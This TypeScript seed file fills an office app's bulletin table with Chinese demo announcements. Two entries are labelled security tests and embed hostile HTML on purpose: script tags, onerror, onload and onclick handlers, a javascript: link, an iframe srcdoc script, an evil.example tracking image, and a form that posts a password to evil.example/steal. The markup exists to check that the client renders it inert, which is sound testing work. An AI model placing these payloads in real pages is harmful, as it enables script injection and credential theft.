/*
 * Holds the starting announcements of two account sets and writes them to the bulletin table. Each
 * entry names its account set, and its content is an HTML fragment that is stored exactly as
 * written. Pictures in the content point at the image route of index.ts by name, so the names used
 * here must exist as keys in images.ts. The reading queries sort by createdate and then id, so an
 * entry's place in the array matters only when two dates of one account set are equal.
 */
import type { Database } from 'better-sqlite3';
import { ACCSET } from '../../seedIds.js';

/**
 * There is no leading slash, so the browser resolves this against the base address of the page
 * that shows the announcement. From a page at the site root it reaches the image route; from a
 * page in a subfolder it would not, unless the page sets another base.
 */
const IMG = 'oa/archives/bulletinImage/';

interface SeedBulletin {
  /**
   * Decides who sees the entry, since each query for announcements filters by the operator's
   * account set. The training entry therefore never turns up as a neighbour of the demo ones.
   */
  accset: number;
  title: string;
  /**
   * SQLite compares these as text, so the fixed YYYY-MM-DD HH:MM:SS form with leading zeros is
   * required. Written as 2025-4-18, a date would sort after 2025-06-16, because the character 4 is
   * greater than 0.
   */
  createdate: string;
  content: string;
}

// Oldest first. Two of them carry hostile markup on purpose: the client must show them inert.
export const SEED_BULLETINS: readonly SeedBulletin[] = [
  {
    accset: ACCSET.demo,
    title: '关于启用新版移动办公系统的通知',
    createdate: '2025-04-01 09:00:00',
    content:
      '<h3>关于启用新版移动办公系统的通知</h3><p>各部门：</p>' +
      '<p>公司新版移动办公系统自 <strong>2025 年 4 月 1 日</strong>起正式启用，请假、费用、出差申请及报告审批均可在手机上完成。</p>' +
      '<ol><li>首次登录请使用平台账号，再选择账套并输入操作员密码；</li><li>原纸质审批单同步停用；</li><li>使用中的问题请联系信息中心（分机 8012）。</li></ol>' +
      '<p style="text-align:right">总经办<br>2025 年 4 月 1 日</p>',
  },
  {
    accset: ACCSET.demo,
    title: '清明节放假安排',
    createdate: '2025-04-02 15:30:00',
    content:
      '<h3>清明节放假安排</h3><p>根据国家规定，清明节放假安排如下：</p>' +
      '<table border="1" cellpadding="4"><thead><tr><th>日期</th><th>安排</th></tr></thead><tbody>' +
      '<tr><td>4 月 4 日（周五）</td><td>放假</td></tr><tr><td>4 月 5 日（周六）</td><td>放假</td></tr>' +
      '<tr><td>4 月 6 日（周日）</td><td>放假</td></tr><tr><td>4 月 7 日（周一）</td><td>正常上班</td></tr></tbody></table>' +
      '<p>放假期间请关闭办公室电源，值班安排另行通知。</p>',
  },
  {
    accset: ACCSET.demo,
    title: '园区停车场扩建完成',
    createdate: '2025-04-18 10:00:00',
    content:
      '<h3>园区停车场扩建完成</h3><p>园区南侧停车场扩建已完成，新增车位 60 个，自 4 月 21 日起开放。</p>' +
      `<p><img src="${IMG}park-map.svg" alt="园区停车场示意图" width="320" height="200"></p>` +
      '<ul><li>员工车辆请办理新通行证；</li><li>访客车辆请在 B 栋前台登记。</li></ul>',
  },
  {
    accset: ACCSET.demo,
    title: '（安全测试）含脚本的公告',
    createdate: '2025-05-06 08:30:00',
    content:
      '<p>这条公告的原文里夹带了脚本、内嵌页面和表单，显示时它们都不会运行。</p>' +
      '<script>document.title = "pwned"; alert("公告中的脚本被执行了");</script>' +
      '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe>' +
      '<form action="http://evil.example/steal"><input name="pwd" value="123456"><button>提交</button></form>' +
      '<p><a href="javascript:alert(\'link\')">点我领取奖品</a></p>',
  },
  {
    accset: ACCSET.demo,
    title: '二季度销售简报',
    createdate: '2025-05-12 17:00:00',
    content:
      '<h3>二季度销售简报</h3><p>截至 6 月，二季度签约额逐月上升，六月预计达到 187 万元。</p>' +
      `<p><img src="${IMG}sales-q2.svg" alt="二季度签约额（万元）" width="320" height="180"></p>` +
      '<table border="1" cellpadding="4"><tr><th>区域</th><th>签约额（万元）</th><th>同比</th></tr>' +
      '<tr><td>华东</td><td>212</td><td>+18%</td></tr><tr><td>华南</td><td>143</td><td>+9%</td></tr>' +
      '<tr><td>华北</td><td>116</td><td>+4%</td></tr></table>',
  },
  {
    accset: ACCSET.demo,
    title: '（安全测试）含 onerror 图片的公告',
    createdate: '2025-05-20 09:15:00',
    content:
      '<p>这条公告的图片带有 onerror 处理，另有一张外站图片和一个 SVG 脚本，显示时都不会生效。</p>' +
      '<img src="x" onerror="alert(\'onerror 被执行了\')">' +
      '<img src="http://evil.example/track.png" alt="外站图片">' +
      '<svg><script>alert("svg")</script><circle r="10" onload="alert(2)"></circle></svg>' +
      '<p onclick="alert(3)">点击这里也不会运行任何代码。</p>',
  },
  {
    accset: ACCSET.demo,
    title: '端午节团建活动报名',
    createdate: '2025-05-26 14:00:00',
    content:
      '<h3>端午节团建活动报名</h3>' +
      `<p><img src="${IMG}team.svg" alt="团建活动" width="320" height="160"></p>` +
      '<p>活动时间：<strong>5 月 30 日下午</strong>；地点：近郊拓展基地。</p>' +
      '<ul><li>包粽子比赛</li><li>龙舟体验</li><li>烧烤晚餐</li></ul>' +
      '<p>请于 5 月 28 日前在部门群里报名，报名链接：https://intranet.norvane.cn/activity/2025/dragon-boat-festival/registration?department=all&amp;source=mobile-bulletin</p>',
  },
  {
    accset: ACCSET.demo,
    title: '信息安全培训通知',
    createdate: '2025-06-03 09:00:00',
    content:
      '<h3>信息安全培训通知</h3><p>为提高全员信息安全意识，公司将于 6 月 10 日组织信息安全培训，内容包括：</p>' +
      '<ol><li>密码与账号安全；</li><li>钓鱼邮件识别；</li><li>客户资料的保管与传输。</li></ol>' +
      '<p>培训资料目录：\\\\fileserver\\public\\training\\2025\\information-security\\slides-and-handouts-for-all-employees-v3.pdf</p>' +
      '<p>请各部门负责人督促参加，缺席者需补训。</p>',
  },
  {
    accset: ACCSET.demo,
    title: '六月工资发放时间调整',
    createdate: '2025-06-10 16:45:00',
    content:
      '<h3>六月工资发放时间调整</h3><p>因银行系统升级，六月工资发放时间由 <strong>15 日</strong>调整为 <strong>16 日</strong>。</p>' +
      '<blockquote>如有疑问，请联系财务部吴九（分机 8035）。</blockquote>',
  },
  {
    accset: ACCSET.demo,
    title: '关于加强项目周报管理的通知',
    createdate: '2025-06-16 10:30:00',
    content:
      '<h3>关于加强项目周报管理的通知</h3><p>自本周起，各项目组须在每周五 18:00 前提交周报，周报须包含：</p>' +
      '<table border="1" cellpadding="4"><tr><th>栏目</th><th>说明</th></tr>' +
      '<tr><td>本周进展</td><td>已完成的任务及完成率</td></tr><tr><td>风险</td><td>影响进度或质量的问题</td></tr>' +
      '<tr><td>需协调事项</td><td>需其他部门或管理层支持的事项</td></tr></table>' +
      '<p>逾期未交的项目将在月度例会上通报。</p>',
  },
  {
    accset: ACCSET.training,
    title: '培训账套使用说明',
    createdate: '2025-05-01 09:00:00',
    content: '<p>培训账套仅供新员工练习使用，其中的数据会定期清空。</p>',
  },
];

/**
 * The bulletin table must exist before this runs, because preparing the insert already fails
 * without it. Existing rows are neither cleared nor looked for, so a second run on the same
 * database would try to add every entry again. No transaction is opened here: if an insert throws,
 * the rows before it stay unless the caller has wrapped the call in one.
 */
export function seedBulletins(db: Database): void {
  // One statement is prepared and reused for all entries. Bound parameters let the content carry
  // quotes and markup without any escaping for SQL. The id is left out, so the table has to assign
  // it.
  const ins = db.prepare('INSERT INTO bulletin (accset_id, title, createdate, content) VALUES (?, ?, ?, ?)');
  // The argument order must follow the column list above; title, createdate and content are all
  // strings, so the compiler would not notice two of them swapped.
  for (const b of SEED_BULLETINS) ins.run(b.accset, b.title, b.createdate, b.content);
}
